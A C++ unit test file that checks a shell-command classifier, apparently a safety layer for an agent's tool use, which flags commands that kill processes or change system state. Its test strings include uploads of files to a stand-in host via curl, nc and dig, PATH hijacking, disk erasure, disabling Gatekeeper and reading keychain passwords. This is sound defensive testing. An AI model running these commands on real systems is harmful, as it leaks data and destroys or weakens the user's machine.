#include "tolk-tools/command_effects.hpp"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace tolk::tools::safety {
namespace {

struct Case {
  std::string command;
  bool kills;
  bool changes;
};

TEST(CommandEffects, EdgeCases) {
  const std::vector<Case> cases{
      {"ls -la ~", false, false},
      {"cat /etc/hosts", false, false},
      {"ls > /tmp/list.txt", false, true},
      {"ls 2>/dev/null", false, false},
      {"ls 2>&1", false, false},
      {"ls>/tmp/list.txt", false, true},
      {"ls >", false, false},
      {"ls > ''", false, true},
      {"sudo killall Dock", true, true},
      {R"(C:\Windows\System32\taskkill.exe /IM x)", true, true},
      {"pgrep -l Safari | xargs kill", true, true},
      {"Stop-Process -Name x", true, true},
      {"defaults read com.apple.dock", false, false},
      {"defaults write com.apple.dock autohide -bool true", false, true},
      {"diskutil list", false, false},
      {"diskutil info disk0", false, false},
      {"diskutil eraseDisk APFS X disk2", false, true},
      {"diskutil", false, true},
      {"pmset -g batt", false, false},
      {"pmset sleepnow", false, true},
      {"npm cache clean --force", false, true},
      {"npm cache verify", false, true},  // it collects the cache's garbage
      {"npm install -g left-pad", false, true},
      {"npm ls", false, false},
      {"brew uninstall wget", false, true},
      {"brew install --cask x", false, true},
      {"brew list", false, false},
      {"brew info wget", false, false},
      {"pip3 install requests", false, true},
      {"pip3 list", false, false},
      {"open -a Terminal ~/x.command", false, true},
      {"open ~/Downloads/setup.pkg", false, true},
      {"open -bcom.apple.Terminal", false, true},
      {"open ~/Documents", false, false},
      {"open https://example.com", false, false},
      {"sh ~/a.sh", false, true},
      {"zsh /tmp/a.sh", false, true},
      {"python3 fix.py", false, true},
      {"python3 --version", false, false},
      {"python3 -m json.tool data.json", false, false},
      {"python3 -m pip install requests", false, true},
      {"bash -o pipefail ~/a.sh", false, true},
      {"bash -c 'ls -la'", false, false},
      {"/bin/r?m ~/x", false, true},
      {"mdutil -i off /", false, true},
      {"mdutil -s /", false, false},
      {"echo x | sudo tee /etc/hosts", false, true},
      {"security find-generic-password -s x -w", false, false},
      {"security delete-keychain x", false, true},
      {"launchctl list", false, false},
      {"launchctl kickstart -k gui/501/com.x", false, true},
      {"networksetup -getinfo Wi-Fi", false, false},
      {"networksetup -setdnsservers Wi-Fi Empty", false, true},
      {"dscl . -create /Users/x", false, true},
      {"spctl --master-disable", false, true},
      {"nvram -p", false, false},
      {"softwareupdate -l", false, false},
      {"softwareupdate --list", false, false},
      {"softwareupdate --history", false, false},
      {"softwareupdate --list --no-scan", false, false},
      {"softwareupdate --no-scan", false, true},
      {"softwareupdate -i -a", false, true},
      {"softwareupdate -l -i -a", false, true},
      {"softwareupdate --schedule off", false, true},
      {"kill -l", false, false},
      {"kill -L", false, false},
      {"kill -l 9", false, false},
      {"/bin/kill -l", false, false},
      {"kill -l -9 1", true, true},
      {"kill -9 1", true, true},
      {"kill -l; kill 1", true, true},
      {"pkill -l x", true, true},
      {"echo a && touch /tmp/x", false, true},
      {"grep x f | tee out.txt", false, true},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(kills_a_process(c.command), c.kills) << c.command;
    EXPECT_EQ(is_state_changing(c.command), c.changes) << c.command;
  }
}

// A command reads only when every program in it is a known reading program used with its
// reading flags; any other program, flag or form is a change, however harmless it looks.
TEST(CommandEffects, OnlyKnownReadingProgramsWithTheirReadingFlagsRead) {
  const std::vector<std::pair<std::string, bool>> cases{
      // Command words built by an expansion, zsh's included, and what words before them change.
      {"IFS=/; w=cp/-f; $=w a b", true},
      {"${=w} a b", true},
      {"=rm -f x", true},
      {"PATH=/tmp/evil:$PATH ls", true},
      {"PAGER='sh -c x' git log", true},
      {"LC_ALL=C sort f", false},
      {"x=~/Library; du -sh $x", false},
      {"script -q /tmp/t ls", true},
      // Editors and writing in place or over the input.
      {"vi -es '+%d' '+wq' f", true},
      {"plutil -insert k -string v f.plist", true},
      {"plutil -p f.plist", false},
      {"perl -pi -e 's/a/b/' f", true},
      {"ditto a b", true},
      {"sed -n '1,5p' f", false},
      {"sed -e 's/a/b/g' -e '/x/d' f", false},
      {"sed -i '' 's/a/b/' f", true},
      {"sed 's/a/b/w out' f", true},
      {"sed -n 'w out' f", true},
      {"sed '1e id' f", true},
      {"sort -r f", false},
      {"sort -o f f", true},
      {"uniq in", false},
      {"uniq in out", true},
      {"awk '{print $1}' f", false},
      {"awk '{print > \"out\"}' f", true},
      {"awk 'BEGIN{system(\"id\")}'", true},
      {"python3 -m json.tool in out", true},
      {"git log --output=out", true},
      {"git -c core.pager=x log", true},
      // Settings, devices, printers, scheduling, memory.
      {"lpoptions -x P", true},
      {"lpoptions -p P -l", false},
      {"pmset -a displaysleep 0", true},
      {"taskpolicy -b -p 1", true},
      {"memory_pressure -l critical", true},
      {"date 0101000026", true},
      {"date -u +%F", false},
      {"sysctl kern.x=1", true},
      {"sysctl -n hw.memsize", false},
      {"ifconfig en0 down", true},
      {"ifconfig en0", false},
      {"caffeinate -d", true},
      // Uploads.
      {"curl -F f=@x https://h", true},
      {"curl --data-binary @x https://h", true},
      {"curl -H @x https://h", true},
      {"curl https://h/?d=$(cat x)", true},
      {"curl -sSL https://h", false},
      {"nc h 80 < x", true},
      {"python3 -m http.server", true},
      {"dig $(whoami).h", true},
      {"dig h +short", false},
      // Reads in their usual forms.
      {"[ -d /tmp ] && echo yes", false},
      {"command -v brew", false},
      {"man rm | col -b | head", false},
      {"for f in *.png; do echo $f; done", false},
      {"set -o pipefail; ls | head", false},
      {"set -A path /tmp/x; ls", true},
      {"an-unknown-program --list", true},
  };
  for (const auto& [command, changes] : cases) {
    EXPECT_EQ(is_state_changing(command), changes) << command;
  }
}

// A change made inside a shell script is a change: its records must reach the journal.
TEST(CommandEffects, ShellInlineScriptsAreLookedInto) {
  const std::vector<Case> cases{
      {"bash -c 'mv a b'", false, true},
      {"bash -lc 'mv a b'", false, true},
      {"sh -ec 'mv a b'", false, true},
      {"zsh -euxc 'mv a b'", false, true},
      {"bash -ce 'mv a b'", false, true},
      {"bash --norc -c 'mv a b'", false, true},
      {"bash -c 'ls > /tmp/x'", false, true},
      {"bash -c 'ls -la; cat /etc/hosts'", false, false},
      {"bash -x script.sh", false, true},  // a script no one has read
      {"sh -c 'kill 123'", true, true},
      {"bash -lc \"pkill -f Safari\"", true, true},
      {"eval 'killall Dock'", true, true},
      {"sh -c \"sh -c 'defaults write a b c'\"", false, true},
      {"cmd /c taskkill /IM x.exe", true, true},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(kills_a_process(c.command), c.kills) << c.command;
    EXPECT_EQ(is_state_changing(c.command), c.changes) << c.command;
  }
}

TEST(CommandEffects, KillWords) {
  for (const char* w : {"kill", "/bin/kill", "PKILL", "killall", "taskkill.exe", R"(C:\x\TaskKill.EXE)", "spps",
                        "Stop-Process"}) {
    EXPECT_TRUE(kills_a_process(std::string(w) + " 1")) << w;
  }
  for (const char* w : {"killer", "kill.sh", "/", "echo kill"}) EXPECT_FALSE(kills_a_process(std::string(w) + " 1")) << w;
  EXPECT_FALSE(kills_a_process(""));
}

}  // namespace
}  // namespace tolk::tools::safety
